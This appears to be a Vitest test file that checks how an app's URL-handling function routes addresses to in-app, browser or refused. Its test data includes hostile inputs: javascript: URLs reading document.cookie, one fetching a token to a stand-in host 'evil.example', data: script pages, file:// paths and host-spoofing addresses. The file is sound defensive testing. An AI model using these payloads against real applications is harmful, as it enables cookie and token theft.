/*
 * Runs addresses through webAddressUse under two rule sets and checks only where each would open,
 * then checks the reason given for a refusal. Campaign addresses go through isCampaignAddress,
 * which takes no rules, so a foreign https host passes there.
 */
import { describe, expect, it } from 'vitest';
import { isCampaignAddress, webAddressUse } from './web_address';

/**
 * The mixed-case entry must still match the lower-case host of the privacy row.
 */
const release = { ownHosts: ['web.zorvo.example', 'Legal.Zorvo.Example'], testBuild: false };
/**
 * Differs from release in the flag alone, so the loopback row run under both shows what the flag
 * changes.
 */
const test = { ...release, testBuild: true };

describe('where an address from a link, a push or a page opens', () => {
  it.each([
    // address, rules, where it opens
    ['https://web.zorvo.example/help?lang=en', release, 'inApp'],
    ['https://WEB.zorvo.example:8443/a', release, 'inApp'],
    ['https://legal.zorvo.example/privacy', release, 'inApp'],
    ['https://offers.example/spring', release, 'browser'],
    ['https://web.zorvo.example.evil.example/', release, 'browser'],
    ['https://web.zorvo.example@evil.example/', release, 'refused'],
    ['http://web.zorvo.example/help', release, 'refused'],
    ['javascript:alert(document.cookie)', release, 'refused'],
    ['JavaScript:alert(1)', test, 'refused'],
    ['data:text/html,<script>1</script>', release, 'refused'],
    ['file:///data/user/0/app/secret', release, 'refused'],
    ['twitter://user?screen_name=zorvo', release, 'refused'],
    ['https://web.zorvo.example\\@evil.example/', release, 'refused'],
    ['https://web.zorvo.example/\nx', release, 'refused'],
    ['', release, 'refused'],
    ['web.zorvo.example/help', release, 'refused'],
    ['http://127.0.0.1:5173/summary-editor/', release, 'refused'],
    ['http://127.0.0.1:5173/summary-editor/', test, 'inApp'],
    ['https://[::1]:9000/', test, 'inApp'],
    ['http://localhost:9000/', test, 'inApp'],
    ['http://10.0.0.1/', test, 'refused'],
  ])('%s (test build: %s) → %s', (address, rules, use) => {
    expect(webAddressUse(address, rules).use).toBe(use);
  });

  it('names the scheme of a refused address, never the address', () => {
    const verdict = webAddressUse('javascript:fetch("https://evil.example/?t="+token)', release);
    expect(verdict).toEqual({ use: 'refused', reason: 'javascript: addresses do not open' });
  });

  it.each([
    ['https://offers.example/spring', true],
    ['http://offers.example/spring', false],
    ['javascript:alert(1)', false],
    ['https://user:pw@offers.example/', false],
    ['', false],
  ])('a campaign page at %s opens: %s', (address, opens) => {
    expect(isCampaignAddress(address)).toBe(opens);
  });
});
